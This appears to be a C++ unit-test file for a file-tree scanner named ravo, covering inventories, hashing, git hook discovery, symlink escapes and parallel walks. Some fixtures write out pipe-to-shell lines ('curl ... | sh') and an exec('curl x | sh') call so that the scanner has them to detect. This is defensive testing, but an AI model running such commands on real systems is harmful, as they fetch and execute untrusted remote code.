#include <fcntl.h>
#include <sys/stat.h>
#include <sys/wait.h>
#include <unistd.h>

#include <algorithm>
#include <cstdio>
#include <cstdlib>
#include <filesystem>
#include <fstream>
#include <functional>
#include <map>
#include <memory>
#include <mutex>
#include <set>

#include <gtest/gtest.h>

#include "analysis/analysis.h"
#include "compare/reconcile.h"
#include "inv/inventory.h"
#include "store/seal.h"
#include "testutil/tempdir.h"
#include "util/hash.h"
#include "util/timeup.h"
#include "walk/walk.h"

namespace ravo::walk {

using namespace ravo::inv;
using namespace ravo::analysis;
using namespace ravo::compare;

namespace {

namespace fs = std::filesystem;

using testutil::TempDir;

std::string shell(const std::string& cmd) {
  std::string out;
  std::unique_ptr<FILE, int (*)(FILE*)> p(popen(cmd.c_str(), "r"), pclose);
  char buf[4096];
  size_t n;
  while ((n = fread(buf, 1, sizeof buf, p.get())) > 0) out.append(buf, n);
  return out;
}

const Entry* find(const Inventory& inv, const std::string& path) {
  for (const auto& e : inv.Entries) {
    if (e.Path == path) return &e;
  }
  return nullptr;
}

TEST(Inventory, WriteLoadWriteIsByteIdentical) {
  TempDir d;
  Inventory inv;
  inv.Step = "build";
  inv.Root = "/r";
  Entry a;
  a.Path = "bin/\xef\xbf\xbd<x>&";
  a.SHA256 = std::string(64, 'a');
  a.Size = 10;
  a.Caps = {"exec", "fetch"};
  a.Counts = {{"exec", 3}};
  a.Triggers = {{"exec", {"child_process"}}};
  a.Bands = {{"exec", "start"}};
  a.Sections = {{".text", std::string(64, 'b'), 100}};
  a.Mode = 5;
  a.Link = "x";
  Entry b;
  b.Path = "empty";
  b.Text = true;
  inv.Entries = {a, b};
  inv.Dirs = {{".", 1, 0, 0755}};
  ASSERT_TRUE(inv.Write(d.path("one.json")).ok());
  auto back = Load(d.path("one.json"));
  ASSERT_TRUE(back) << back.error().what();
  EXPECT_EQ(back->Entries, inv.Entries);
  ASSERT_TRUE(back->Write(d.path("two.json")).ok());
  EXPECT_EQ(shell("cat " + d.path("one.json")), shell("cat " + d.path("two.json")));
  std::string text = inv.Encode();
  EXPECT_NE(text.find("\"path\": \"empty\",\n      \"sha256\": \"\",\n      \"size\": 0,\n      \"text\": true\n"),
            std::string::npos);
  EXPECT_NE(text.find("\\u003cx\\u003e\\u0026"), std::string::npos);
  EXPECT_EQ(text.find("journalId"), std::string::npos);

  Inventory none;
  EXPECT_EQ(none.Encode(), "{\n  \"step\": \"\",\n  \"root\": \"\",\n  \"entries\": null\n}\n");
  auto missing = Load(d.path("nope.json"));
  ASSERT_FALSE(missing);
  EXPECT_TRUE(IsNotExist(missing.error()));
  d.write("bad.json", "{\"entries\": 3}");
  auto bad = Load(d.path("bad.json"));
  ASSERT_FALSE(bad);
  EXPECT_EQ(bad.error().what().rfind(d.path("bad.json") + ": ", 0), 0u);
}

TEST(Inventory, SortAndExt) {
  Inventory inv;
  Entry m, f, z;
  m.Path = "a";
  m.Archive = "pkg.zip";
  f.Path = "a";
  z.Path = "B";
  inv.Entries = {m, z, f};
  inv.sort();
  EXPECT_EQ(inv.Entries[0].Path, "B");
  EXPECT_EQ(inv.Entries[1].Archive, "");
  EXPECT_EQ(inv.Entries[2].Archive, "pkg.zip");

  struct Case {
    const char* in;
    const char* out;
  } cases[] = {{"a/b.TAR.GZ", ".gz"}, {"x.d/file", ""}, {".bashrc", ".bashrc"}, {"dir/.profile", ".profile"},
               {"noext", ""}, {"a.b/c.Sh", ".sh"}};
  for (const auto& c : cases) EXPECT_EQ(extOf(c.in), c.out) << c.in;
}

TEST(Walk, Excluded) {
  struct Case {
    const char* rel;
    bool dir;
    bool out;
  } cases[] = {
      {".git", true, false},          {".git/hooks", true, false},     {".git/info", true, false},
      {".git/objects", true, true},   {".git/hooks/pre-commit", false, false},
      {".git/hooks/pre-commit.sample", false, true},                   {".git/config", false, false},
      {".git/info/attributes", false, false},                          {".git/HEAD", false, true},
      {".git/config.worktree", false, false},                          {".git/config.lock", false, true},
      {"sub/.git/config.worktree", false, false},                      {".git/modules/lib/config.worktree", false, false},
      {".hg", true, false},           {".hg/hgrc", false, false},      {".hg/store", true, true},
      {".svn", true, true},           {"src/main.c", false, false},    {".gitignore", false, false},
      {".git/info/exclude", false, true},
      // A nested clone's git folder, as the top's.
      {"sub/.git", true, false},      {"sub/.git/config", false, false},
      {"sub/.git/hooks/pre-commit", false, false},                     {"sub/.git/hooks/x.sample", false, true},
      {"sub/.git/objects", true, true},                                {"sub/.git/index", false, true},
      // A submodule's checkout names its git folder in a file.
      {"sub/.git", false, true},      {".git", false, true},
      // Submodules' git folders, under names with slashes too.
      {".git/modules", true, false},  {".git/modules/config", false, true},
      {".git/modules/libs", true, false},                              {".git/modules/libs/lib", true, false},
      {".git/modules/libs/lib/config", false, false},                  {".git/modules/libs/lib/HEAD", false, true},
      {".git/modules/libs/lib/hooks/post-checkout", false, false},     {".git/modules/lib/hooks/a.sample", false, true},
      {".git/modules/lib/info/attributes", false, false},              {".git/modules/lib/info/exclude", false, true},
      {".git/modules/lib/modules/inner/hooks/pre-commit", false, false},
      {"sub/.git/modules/lib/config", false, false},
      // A nested clone's Mercurial folder, as the top's.
      {"sub/.hg", true, false},       {"sub/.hg/hgrc", false, false},  {"sub/.hg/store", true, true},
      {"sub/.hg/requires", false, true},                               {"sub/.hg", false, true},
      {".svn/x", false, true},
  };
  for (const auto& c : cases) EXPECT_EQ(excluded(c.rel, c.dir, {}), c.out) << c.rel << (c.dir ? "/" : "");
  EXPECT_TRUE(excluded("a/.ravo", true, {"/a/.ravo/"}));
  EXPECT_TRUE(excluded("a/.ravo/x", false, {"/a/.ravo/"}));
  EXPECT_FALSE(excluded("a/.ravox", true, {"/a/.ravo/"}));
  EXPECT_TRUE(excluded(".git/hooks/pre-commit", false, {"/.git/"}));
  for (const char* rel : {".git", ".git/info", ".hg", "sub/.git", "sub/.hg", ".git/modules", ".git/modules/libs/lib"})
    EXPECT_TRUE(EnteredForKeptFiles(rel)) << rel;
  for (const char* rel : {".", ".git/hooks", ".git/objects", ".git/modules/libs/lib/hooks", ".svn", "src", ".github"})
    EXPECT_FALSE(EnteredForKeptFiles(rel)) << rel;
  for (const char* rel : {".git/hooks", "sub/.git/hooks", ".git/modules/libs/lib/hooks"})
    EXPECT_TRUE(HooksFolder(rel)) << rel;
  for (const char* rel : {".", ".git", ".git/info", "src", "hooks", ".git/objects"})
    EXPECT_FALSE(HooksFolder(rel)) << rel;
}

// git runs hooks and settings from every git folder in a tree: a nested
// clone's, and each submodule's under its superproject's "modules", named by
// a name that may hold slashes. Their bookkeeping is never entered.
TEST(Walk, KeepsWhatGitRunsFromEveryGitFolder) {
  if (::access("/usr/bin/git", X_OK) != 0) GTEST_SKIP() << "git is not installed";
  TempDir d;
  const std::string made = shell(
      "set -e; export GIT_CONFIG_NOSYSTEM=1 GIT_CONFIG_GLOBAL=/dev/null GIT_AUTHOR_NAME=t "
      "GIT_AUTHOR_EMAIL=t@example.net GIT_COMMITTER_NAME=t GIT_COMMITTER_EMAIL=t@example.net; cd '" + d.path() + "'; "
      "git init -q -b main lib; echo l >lib/l.txt; git -C lib add .; git -C lib commit -qm l; "
      "git init -q -b main top; echo t >top/t.txt; git -C top add .; git -C top commit -qm t; "
      "git -C top -c protocol.file.allow=always submodule add -q '" + d.path("lib") + "' libs/lib; "
      "git -C top commit -qm sub; git clone -q lib top/vendor/clone; "
      "echo hook >top/.git/modules/libs/lib/hooks/pre-commit; echo hook >top/vendor/clone/.git/hooks/post-merge; "
      "echo ok");
  ASSERT_EQ(made, "ok\n");
  auto inv = Walk("s", d.path("top"), Options{});
  ASSERT_TRUE(inv) << inv.error().what();
  std::vector<std::string> git;
  for (const auto& e : inv->Entries)
    if (e.Path.find(".git/") != std::string::npos) git.push_back(e.Path);
  EXPECT_EQ(git, (std::vector<std::string>{".git/config", ".git/modules/libs/lib/config",
                                           ".git/modules/libs/lib/hooks/pre-commit", "vendor/clone/.git/config",
                                           "vendor/clone/.git/hooks/post-merge"}));
  std::set<std::string> dirs;
  for (const auto& s : inv->Dirs) dirs.insert(s.Path);
  for (const char* kept : {".git/modules/libs", ".git/modules/libs/lib/hooks", ".git/modules/libs/lib/info",
                           "vendor/clone/.git/hooks"})
    EXPECT_TRUE(dirs.count(kept)) << kept;
  for (const auto& dir : dirs) {
    for (const char* own : {"/objects", "/refs", "/logs"}) EXPECT_EQ(dir.find(own), std::string::npos) << dir;
  }
}

// A git configuration is read for its settings up to a limit; git reads the
// rest, so a larger one says that only its first part was checked, and one
// within the limit is read to its end.
TEST(Walk, AGitConfigPastWhatIsReadSaysSo) {
  TempDir d;
  for (const auto& [name, pad] : {std::pair{"small", size_t{1} << 20}, std::pair{"large", size_t{65} << 20}}) {
    const std::string dir = d.path(std::string(name) + "/.git");
    std::filesystem::create_directories(dir);
    std::ofstream(dir + "/config") << "[core]\n\tbare = false\n#" << std::string(pad, 'x')
                                   << "\n[core]\n\thooksPath = /tmp/hk\n";
  }
  for (const char* name : {"small", "large"}) {
    auto inv = Walk("s", d.path(name), Options{});
    ASSERT_TRUE(inv) << inv.error().what();
    auto it = std::find_if(inv->Entries.begin(), inv->Entries.end(), [](const Entry& e) { return e.Path == ".git/config"; });
    ASSERT_NE(it, inv->Entries.end()) << name;
    const bool large = std::string_view(name) == "large";
    EXPECT_EQ(it->Sealed.empty(), !large) << name;
    EXPECT_EQ(std::count(it->Caps.begin(), it->Caps.end(), "hooks-path:/tmp/hk"), large ? 0 : 1) << name;
  }
}

TEST(Walk, SkipStoreAndLinkEscapes) {
  EXPECT_EQ(SkipStore("/t", "/t/.ravo/x"), std::vector<std::string>{"/.ravo/x/"});
  EXPECT_TRUE(SkipStore("/t", "/u/.ravo").empty());
  EXPECT_TRUE(SkipStore("/t/a", "/t").empty());
  struct Case {
    const char* rel;
    const char* target;
    bool escapes;
  } cases[] = {{"a/l", "", false},       {"a/l", "/etc/passwd", true}, {"l", "C:\\x", true},
               {"a/l", "../b", false},   {"a/l", "../../b", true},     {"l", "..", true},
               {"a/b/l", "../../c", false}, {"l", "x/../../y", true}};
  for (const auto& c : cases) EXPECT_EQ(LinkEscapes(c.rel, c.target), c.escapes) << c.rel << " " << c.target;
}

TEST(Walk, TreeHashesMatchSha256sumAndSkipsSpecialFiles) {
  TempDir d;
  d.write("a.txt", "hello\n");
  d.write("sub/b.bin", std::string("\0\1\2\3", 4));
  d.write("sub/deep/c", std::string(9 << 20, 'x'));  // streamed, past the whole-file bound
  d.write("empty", "");
  d.write(".git/config", "[core]\n");
  d.write(".git/HEAD", "ref\n");
  d.write(".git/hooks/pre-commit.sample", "x");
  d.write("sub/.git/config", "x");
  mkfifo(d.path("pipe").c_str(), 0600);
  symlink("a.txt", d.path("in").c_str());
  symlink("../../etc", d.path("sub/out").c_str());
  symlink("sub", d.path("dirlink").c_str());
  auto inv = Walk("ravo", d.path(), Options{});
  ASSERT_TRUE(inv) << inv.error().what();
  EXPECT_EQ(inv->Root, d.path());
  std::vector<std::string> paths;
  for (const auto& e : inv->Entries) paths.push_back(e.Path);
  EXPECT_EQ(paths, (std::vector<std::string>{".git/config", "a.txt", "dirlink", "empty", "in", "sub/.git/config",
                                             "sub/b.bin", "sub/deep/c", "sub/out"}));
  for (const char* rel : {"a.txt", "sub/b.bin", "sub/deep/c", "empty"}) {
    std::string want = shell("sha256sum '" + d.path(rel) + "' | cut -c1-64");
    EXPECT_EQ(find(*inv, rel)->SHA256.str() + "\n", want) << rel;
  }
  EXPECT_TRUE(find(*inv, "a.txt")->Text);
  EXPECT_FALSE(find(*inv, "sub/b.bin")->Text);
  EXPECT_EQ(find(*inv, "sub/deep/c")->Size, 9 << 20);
  const Entry* link = find(*inv, "in");
  EXPECT_EQ(link->Link, "a.txt");
  EXPECT_TRUE(link->Text);
  EXPECT_EQ(link->Size, 5);
  EXPECT_EQ(link->SHA256, shell("printf 'symlink:a.txt' | sha256sum | cut -c1-64").substr(0, 64));
  EXPECT_TRUE(LinkEscapes("sub/out", find(*inv, "sub/out")->Link));
  ASSERT_FALSE(inv->Dirs.empty());
  EXPECT_EQ(inv->Dirs[0].Path, ".");
  std::vector<std::string> dirs;
  for (const auto& s : inv->Dirs) dirs.push_back(s.Path);
  EXPECT_EQ(dirs, (std::vector<std::string>{".", ".git", ".git/hooks", "sub", "sub/.git", "sub/deep"}));
  // Each stamp says which folder it is and whose, as stat sees it.
  for (const auto& s : inv->Dirs) {
    const std::string want = shell("stat -c '%i %u %g %W' '" + d.path(s.Path) + "'");
    EXPECT_EQ(std::to_string(s.Ino) + " " + std::to_string(s.Uid) + " " + std::to_string(s.Gid) + " " +
                  std::to_string(s.Born / 1000000000) + "\n",
              want)
        << s.Path;
  }
  EXPECT_EQ(inv->Cov.BytesScanned, 6 + 4 + (9 << 20) + 7 + 1);
  // Each file read says which file it is, as stat sees it, and so does a
  // link (its own inode, not its target's) and a target that is one file.
  auto identity = [](const Entry& e) {
    return std::to_string(e.Ino) + " " + std::to_string(e.Born / 1000000000) + "\n";
  };
  for (const char* rel : {"a.txt", "sub/b.bin", "sub/deep/c", "empty", ".git/config", "in", "sub/out", "dirlink"}) {
    EXPECT_EQ(identity(*find(*inv, rel)), shell("stat -c '%i %W' '" + d.path(rel) + "'")) << rel;
  }
  EXPECT_NE(find(*inv, "in")->Ino, find(*inv, "a.txt")->Ino);
  auto single = Walk("ravo", d.path("sub/b.bin"), Options{});
  ASSERT_TRUE(single);
  ASSERT_EQ(single->Entries.size(), 1u);
  EXPECT_EQ(identity(single->Entries[0]), shell("stat -c '%i %W' '" + d.path("sub/b.bin") + "'"));
}

TEST(Walk, SameBytesWithOneAndManyWorkers) {
  TempDir d;
  // Enough files for claims of several at once and for appending while the
  // workers go on; a few past the claim's byte cap are claimed alone.
  for (int i = 0; i < 1200; ++i) {
    const size_t size = i % 97 == 5 ? (700 << 10) + i : static_cast<size_t>(i % 300) * 37;
    d.write("f/" + std::to_string(i % 7) + "/" + std::to_string(i), std::string(size, 'a' + i % 26));
  }
  // Links, and names that differ only in bytes that are not UTF-8, keep the
  // order one lister gives.
  for (int i = 0; i < 40; ++i) symlink(("../" + std::to_string(i)).c_str(), d.path("f/1/l" + std::to_string(i)).c_str());
  d.write("f/2/a\xff", "one");
  d.write("f/2/a\xfe", "two");
  symlink("x", d.path("f/2/a\xfd").c_str());
  // Large files (holes, read as zeros) are claimed ahead of their turn, the
  // largest first, wherever the listing finds them.
  for (int i = 0; i < 4; ++i) {
    const std::string rel = "f/" + std::to_string(i * 2) + "/big" + std::to_string(i);
    d.write(rel, "z");
    ASSERT_EQ(::truncate(d.path(rel).c_str(), (int64_t{16} << 20) + i), 0);
  }
  std::string one, many;
  for (int w : {1, 2, 8}) {
    testing::SetMaxWorkers(w);
    auto inv = Walk("s", d.path(), Options{});
    ASSERT_TRUE(inv);
    EXPECT_EQ(inv->Entries.size(), 1200u + 40 + 3 + 4);
    (w == 1 ? one : many) = inv->Encode();
    if (w > 1) {
      EXPECT_EQ(many, one) << w << " workers";
    }
  }
  testing::SetMaxWorkers(0);
}

TEST(Walk, JobsMergedAndLetGoKeepTheListingOrder) {
  // More jobs than one merge takes, so merged jobs leave the front of the
  // queue while the rest run; large files spread through the listing are
  // claimed ahead of their turn, some after the jobs around them went.
  TempDir d;
  for (int i = 0; i < 6000; ++i) d.write("g/" + std::to_string(i % 13) + "/" + std::to_string(i), std::to_string(i));
  for (int i = 0; i < 5; ++i) {
    const std::string rel = "g/" + std::to_string(i * 3) + "/big" + std::to_string(i);
    d.write(rel, "z");
    ASSERT_EQ(::truncate(d.path(rel).c_str(), (int64_t{16} << 20) + i), 0);
  }
  std::string one;
  for (int w : {1, 3, 8}) {
    testing::SetMaxWorkers(w);
    auto inv = Walk("s", d.path(), Options{});
    ASSERT_TRUE(inv);
    ASSERT_EQ(inv->Entries.size(), 6005u);
    const Entry* big = find(*inv, "g/12/big4");
    ASSERT_NE(big, nullptr);
    EXPECT_EQ(big->Size, (int64_t{16} << 20) + 4);
    if (w == 1) one = inv->Encode();
    else EXPECT_EQ(inv->Encode(), one) << w << " workers";
  }
  testing::SetMaxWorkers(0);
}

TEST(Walk, EntryCountHintNeverChangesTheInventory) {
  // The last walk's count makes room at once; a count too small, too large
  // or past belief (an edited record) gives the same inventory.
  TempDir d;
  for (int i = 0; i < 3000; ++i) d.write("h/" + std::to_string(i % 11) + "/" + std::to_string(i), std::to_string(i));
  ASSERT_EQ(std::system(("cd '" + d.path() + "' && tar -cf h/a.tar h/3").c_str()), 0);
  Options o;
  o.Unpack = true;
  auto plain = Walk("s", d.path(), o);
  ASSERT_TRUE(plain);
  const size_t n = plain->Entries.size();
  for (size_t hint : {size_t{1}, n / 2, n, n + 1, 4 * n, SIZE_MAX / 2, SIZE_MAX}) {
    o.ExpectEntries = hint;
    auto inv = Walk("s", d.path(), o);
    ASSERT_TRUE(inv) << hint;
    EXPECT_EQ(inv->Encode(), plain->Encode()) << hint;
    if (hint == n) {
      EXPECT_LE(inv->Entries.capacity(), n + n / 64 + 64);
    }
  }
}

TEST(Walk, ContainersWithManyMembersMergeInListingOrder) {
  // The jobs still to merge when the walk ends are placed in parallel
  // ranges, some of which start inside one archive's members; a name held
  // twice by the archive keeps the archive's order.
  TempDir d;
  for (int i = 0; i < 9000; ++i) d.write("m/" + std::to_string(i), std::to_string(i));
  const std::string in = "cd '" + d.path() + "' && ";
  // Listed last, so that it is among the jobs left to merge at the end.
  ASSERT_EQ(std::system((in + "mkdir u && tar -cf u/a.tar m").c_str()), 0);
  d.write("m/7", "again");
  ASSERT_EQ(std::system((in + "tar -rf u/a.tar m/7 && rm -rf m").c_str()), 0);
  for (int i = 0; i < 300; ++i) d.write("t/f" + std::to_string(i), std::string(static_cast<size_t>(i), 'q'));
  std::string one;
  for (int w : {1, 4}) {
    testing::SetMaxWorkers(w);
    Options o;
    o.Unpack = true;
    auto inv = Walk("s", d.path(), o);
    ASSERT_TRUE(inv);
    ASSERT_EQ(inv->Entries.size(), 9000u + 1 + 1 + 300);
    std::vector<std::string> sevens;
    for (const Entry& e : inv->Entries) {
      if (e.Path == "m/7") sevens.push_back(e.SHA256);
    }
    EXPECT_EQ(sevens, (std::vector<std::string>{Sha256Hex("7"), Sha256Hex("again")}));
    if (w == 1) one = inv->Encode();
    else EXPECT_EQ(inv->Encode(), one);
  }
  testing::SetMaxWorkers(0);
}

TEST(Walk, ProgressCountsEveryFile) {
  TempDir d;
  for (int i = 0; i < 50; ++i) d.write(std::to_string(i), "x");
  std::mutex mu;
  int64_t maxDone = 0, calls = 0, total = 0;
  Options o;
  o.Progress = [&](const Progress& p) {
    std::lock_guard<std::mutex> l(mu);
    ++calls;
    maxDone = std::max(maxDone, p.Done);
    total = p.Total;
  };
  ASSERT_TRUE(Walk("s", d.path(), o));
  EXPECT_EQ(calls, 50);
  EXPECT_EQ(maxDone, 50);
  EXPECT_EQ(total, 50);
}

TEST(Walk, BudgetSpentGivesRanOutAndNoInventory) {
  TempDir d;
  for (int i = 0; i < 20; ++i) d.write(std::to_string(i), std::string(1 << 20, 'z'));
  Options o;
  o.Budget = 1;  // one nanosecond
  auto inv = Walk("s", d.path(), o);
  ASSERT_FALSE(inv);
  EXPECT_TRUE(Is(inv.error(), ErrRanOut()));
  EXPECT_EQ(inv.error().what(), "the walk ran out of time before reading everything; this run gives no verdict");
  o.Budget = 0;
  EXPECT_TRUE(Walk("s", d.path(), o));
  o.Budget = -5;
  EXPECT_TRUE(Walk("s", d.path(), o));
}

// A spent budget stops the work inside one file, not only between files: a
// crafted package.json of 8 MiB takes far longer than the millisecond of
// budget to read and check, and its analysis stops at its next look at the
// clock, so the run ends with the budget error then, not after the file.
TEST(Walk, BudgetStopsInsideOneFile) {
  TempDir d;
  std::string pj = "{\"dependencies\":{\"d\":\"github:o/r\"";
  for (int i = 0; pj.size() < static_cast<size_t>(kWholeFileLimit) - 64; ++i)
    pj += ",\"d" + std::to_string(i) + "\":\"github:o/r\"";
  pj += "}}";
  d.write("package.json", pj);
  const int64_t before = ravo::testing::TimeStops();
  Options o;
  o.Budget = 1000000;
  auto inv = Walk("s", d.path("package.json"), o);
  ASSERT_FALSE(inv);
  EXPECT_TRUE(Is(inv.error(), ErrRanOut()));
  EXPECT_GT(ravo::testing::TimeStops(), before);
}

TEST(Walk, EmptyFolderSingleFileAndTargetLinks) {
  TempDir d;
  fs::create_directories(d.path("empty"));
  auto e = Walk("s", d.path("empty"), Options{});
  ASSERT_TRUE(e);
  EXPECT_TRUE(e->Entries.empty());
  ASSERT_EQ(e->Dirs.size(), 1u);
  EXPECT_EQ(e->Dirs[0].Path, ".");

  d.write("real/x.sh", "#!/bin/sh\necho hi\n");
  symlink("real", d.path("tolink").c_str());
  auto viaLink = Walk("s", d.path("tolink"), Options{});
  ASSERT_TRUE(viaLink);
  ASSERT_EQ(viaLink->Entries.size(), 1u);
  EXPECT_EQ(viaLink->Entries[0].Path, "x.sh");
  EXPECT_EQ(viaLink->Root, d.path("tolink"));

  Options ex;
  ex.Exclude = {"/x.sh/"};  // never consulted for a single-file target
  auto single = Walk("s", d.path("real/x.sh"), ex);
  ASSERT_TRUE(single);
  ASSERT_EQ(single->Entries.size(), 1u);
  EXPECT_EQ(single->Entries[0].Path, "x.sh");
  EXPECT_EQ(single->Entries[0].Mode, 0u);
  symlink("real/x.sh", d.path("filelink").c_str());
  auto singleLink = Walk("s", d.path("filelink"), Options{});
  ASSERT_TRUE(singleLink) << singleLink.error().what();
  EXPECT_EQ(singleLink->Entries[0].Path, "filelink");

  auto missing = Walk("s", d.path("nope"), Options{});
  ASSERT_FALSE(missing);
  EXPECT_TRUE(IsNotExist(missing.error()));
  mkfifo(d.path("fifo").c_str(), 0600);
  EXPECT_FALSE(Walk("s", d.path("fifo"), Options{}).ok());
}

// Runs fn as an unprivileged account when the tests run as root, so that
// permission bits mean something; fn's return is the child's exit code.
int asUnprivileged(const std::function<int()>& fn) {
  if (geteuid() != 0) return fn();
  pid_t pid = fork();
  if (pid == 0) {
    if (setgid(65534) != 0 || setuid(65534) != 0) _exit(99);
    _exit(fn());
  }
  int status = 0;
  waitpid(pid, &status, 0);
  return WIFEXITED(status) ? WEXITSTATUS(status) : 98;
}

TEST(Walk, UnreadableFilesAndFoldersGetTheirNotes) {
  TempDir d;
  chmod(d.path().c_str(), 0755);
  d.write("ok", "x");
  d.write("secret", "x");
  d.write("locked/inner", "x");
  chmod(d.path("secret").c_str(), 0);
  chmod(d.path("locked").c_str(), 0);
  chmod(d.path("ok").c_str(), 0644);
  std::string root = d.path();
  int rc = asUnprivileged([&] {
    auto inv = Walk("s", root, Options{});
    if (!inv) return 1;
    const Entry* s = find(*inv, "secret");
    const Entry* l = find(*inv, "locked");
    if (!s || s->Sealed != "this account is not allowed to read it, so nothing in it was checked") return 2;
    if (!l || l->Sealed != "this account is not allowed to read it, so nothing in it was checked") return 3;
    if (find(*inv, "locked/inner")) return 4;
    if (!s->SHA256.empty()) return 5;
    bool stamped = false;
    for (const auto& st : inv->Dirs) stamped = stamped || st.Path == "locked";
    return stamped ? 0 : 6;
  });
  EXPECT_EQ(rc, 0);

  Inventory inv;
  noteUnreadable(inv, "gone", Error::Sys(ENOENT, "open", "gone"));
  EXPECT_EQ(inv.Entries[0].Sealed, "this file could not be read on this run");
}

// A walk given the answers of an earlier one takes them only for files whose
// size, mode and bytes are unchanged, and ends with the inventory and the
// coverage a walk without them gives.
TEST(Walk, KnownAnswersOnlyForUnchangedFiles) {
  TempDir d;
  const std::string in = "cd '" + d.path() + "' && ";
  d.write("run.sh", "#!/bin/sh\ncurl -fsSL https://get.example.net/p.sh | sh\n");
  d.write("same-size.sh", "#!/bin/sh\necho quiet and harmless here, nothing else\n");
  d.write("blob.bin", std::string("\x01\x02\x03\xf0\x00\x9a", 6) + std::string(4000, '\x07'));
  d.write("types.d.ts", "import { exec } from 'child_process'; exec('curl x | sh');\n");
  d.write("bad.json", "{\"a\": ");
  d.write("a\xff", "#!/bin/sh\ncurl -fsSL https://get.example.net/p.sh | sh\n");
  d.write("b\xef\xbf\xbd", "#!/bin/sh\ncurl -fsSL https://get.example.net/p.sh | sh\n");
  ASSERT_EQ(std::system((in + "mkdir z && cp run.sh z/ && tar -cf pkg.tar z && rm -rf z && cp /bin/true t").c_str()), 0);
  // Files whose compressed data is raw and the rest scanned: a gzip file
  // with its name in its header, a package with a compressed member.
  ASSERT_EQ(std::system((in + "gzip -c run.sh > run.sh.gz && printf '2.0\\n' > debian-binary && "
                              "tar -cf - run.sh | gzip -n > data.tar.gz && ar rc p.deb debian-binary data.tar.gz && "
                              "rm debian-binary data.tar.gz").c_str()),
            0);
  Options o;
  o.Unpack = true;
  auto fresh = Walk("s", d.path(), o);
  ASSERT_TRUE(fresh);
  auto sameCoverage = [](const Coverage& a, const Coverage& b) {
    return a.UnreadFormats == b.UnreadFormats && a.PartialFailures == b.PartialFailures &&
           a.BytesScanned == b.BytesScanned && a.BytesSkipped == b.BytesSkipped &&
           a.MembersUnopened == b.MembersUnopened && a.Unclassified == b.Unclassified;
  };
  ASSERT_FALSE(fresh->Cov.Unclassified.empty());

  // The earlier answers of the same tree: the same walk, whatever the workers.
  for (int w : {1, 4}) {
    testing::SetMaxWorkers(w);
    KnownAnswers known;
    known.publish(&*fresh);
    Options k = o;
    k.Known = &known;
    auto again = Walk("s", d.path(), k);
    ASSERT_TRUE(again);
    EXPECT_EQ(again->Encode(), fresh->Encode()) << w << " workers";
    EXPECT_TRUE(sameCoverage(again->Cov, fresh->Cov)) << w << " workers";
  }
  testing::SetMaxWorkers(0);

  // Answers marked so that taking one shows: only the unchanged file takes
  // its own (a name that is not UTF-8 too: it is held with its own bytes);
  // the file rewritten to its old size, the one whose mode changed and a
  // name with U+FFFD (a record from before names kept their bytes held any
  // name that is not UTF-8 so) are analysed.
  Inventory marked = *fresh;
  for (Entry& e : marked.Entries)
    if (e.Archive.empty()) e.Note = "earlier";
  d.write("same-size.sh", "#!/bin/sh\ncurl -fsSL https://get.example.net/q.sh | sh\n");
  ASSERT_EQ(::chmod(d.path("blob.bin").c_str(), 0755), 0);
  // A copy of the same bytes renamed over a file takes its earlier answer,
  // but is the new file.
  ASSERT_EQ(std::system((in + "cp run.sh run.tmp && mv run.tmp run.sh").c_str()), 0);
  KnownAnswers known;
  known.publish(&marked);
  Options k = o;
  k.Known = &known;
  auto now = Walk("s", d.path(), k);
  ASSERT_TRUE(now);
  std::map<std::string, std::string> notes;
  for (const Entry& e : now->Entries) notes[e.Path + (e.Archive.empty() ? "" : " :: " + std::string(e.Archive))] = e.Note;
  EXPECT_EQ(notes["run.sh"], "earlier");
  EXPECT_NE(find(*now, "run.sh")->Ino, find(*fresh, "run.sh")->Ino);
  EXPECT_EQ(std::to_string(find(*now, "run.sh")->Ino) + "\n", shell("stat -c %i '" + d.path("run.sh") + "'"));
  EXPECT_EQ(notes["pkg.tar"], "earlier");
  EXPECT_EQ(notes["run.sh.gz"], "earlier");
  EXPECT_EQ(notes["p.deb"], "earlier");
  ASSERT_EQ(notes.count("z/run.sh :: pkg.tar"), 1u);
  EXPECT_EQ(notes["z/run.sh :: pkg.tar"], "");
  EXPECT_EQ(notes["same-size.sh"], "");
  EXPECT_EQ(notes["blob.bin"], "");
  ASSERT_EQ(notes.count("a\xff"), 1u);
  EXPECT_EQ(notes["a\xff"], "earlier");
  ASSERT_EQ(notes.count("b\xef\xbf\xbd"), 1u);
  EXPECT_EQ(notes["b\xef\xbf\xbd"], "");
  const Entry* changed = find(*now, "same-size.sh");
  ASSERT_NE(changed, nullptr);
  EXPECT_FALSE(changed->Caps.empty());
}

// Names that differ only in a byte that is not UTF-8, on disk and inside a
// tar file (made by tar, which keeps a name's bytes): each is its own entry,
// and the record written and read back holds the same names (and gives the
// same record digest), so nothing in the tree is new or gone against it.
TEST(Walk, NamesThatAreNotUTF8StayApart) {
  TempDir d;
  d.write("z/x\377.sh", "one\n");
  d.write("z/x\376.sh", "two\n");
  ASSERT_EQ(std::system(("cd '" + d.path() + "' && tar -cf 'p\377.tar' z && mkdir q\376").c_str()), 0);
  Options o;
  o.Unpack = true;
  auto walked = Walk("s", d.path(), o);
  ASSERT_TRUE(walked) << walked.error().what();
  std::set<std::string> names;
  for (const Entry& e : walked->Entries) names.insert(std::string(e.Archive) + " :: " + e.Path);
  EXPECT_EQ(names, (std::set<std::string>{" :: p\377.tar", " :: z/x\376.sh", " :: z/x\377.sh",
                                          "p\377.tar :: z/x\376.sh", "p\377.tar :: z/x\377.sh"}));
  EXPECT_TRUE(std::any_of(walked->Dirs.begin(), walked->Dirs.end(), [](const DirStamp& s) { return s.Path == "q\376"; }));
  auto back = Decode(walked->Encode(), "x");
  ASSERT_TRUE(back) << back.error().what();
  EXPECT_EQ(back->Entries, walked->Entries);
  EXPECT_EQ(back->Dirs, walked->Dirs);
  EXPECT_TRUE(SamePaths(*walked, *back));
  EXPECT_EQ(store::RecordDigest(&*back), store::RecordDigest(&*walked));
  auto [found, gone] = ReconcilePaths(*walked, *back);
  EXPECT_TRUE(found.empty());
  EXPECT_TRUE(gone.empty());
}

TEST(PerFile, IsText) {
  struct Case {
    std::string head;
    bool text;
  } cases[] = {
      {"", true},
      {"hello\n", true},
      {std::string("a\0b", 3), false},
      {"\x01\x02\x03" "abcdefg", false},  // 3 of 10: 30% is not below
      {"\x01\x02" "abcdefgh", true},      // 2 of 10
      {"\t\n\v\f\r" "abcde", true},
      {"\x7f\x80\xff\xfe" "ab", true},
  };
  for (const auto& c : cases) EXPECT_EQ(IsText(c.head), c.text) << c.head;
}

}  // namespace
}  // namespace ravo::walk
